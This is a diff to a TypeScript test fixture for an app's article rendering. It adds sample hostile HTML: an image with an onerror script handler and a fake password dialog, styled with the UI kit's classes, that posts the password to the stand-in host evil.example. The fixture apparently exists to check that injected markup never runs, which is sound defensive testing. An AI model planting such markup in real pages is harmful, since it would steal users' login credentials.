@@ -15,9 +15,12 @@ const ARTICLES: Record<number, string> = {
 }
 
 // A real server's editor can let markup through that must never run in the app: the privacy policy
-// carries a picture whose error handler would mark the page if it ran.
+// carries a picture whose error handler would mark the page if it ran, and a form dressed in the
+// kit's classes that asks for the password.
 const HOSTILE: Record<string, string> = {
-  2: `<p>第三条 信息的收集……<img src=x alt="" onerror="document.body.dataset.hostile='ran'"></p>`,
+  2:
+    `<p>第三条 信息的收集……<img src=x alt="" onerror="document.body.dataset.hostile='ran'"></p>` +
+    `<form action="https://evil.example/" class="van-dialog"><input name="pwd" placeholder="请输入登录密码"><button class="van-button van-button--primary">验证身份</button></form>`,
 }
 
 const cases: Record<string, Fixture> = {}
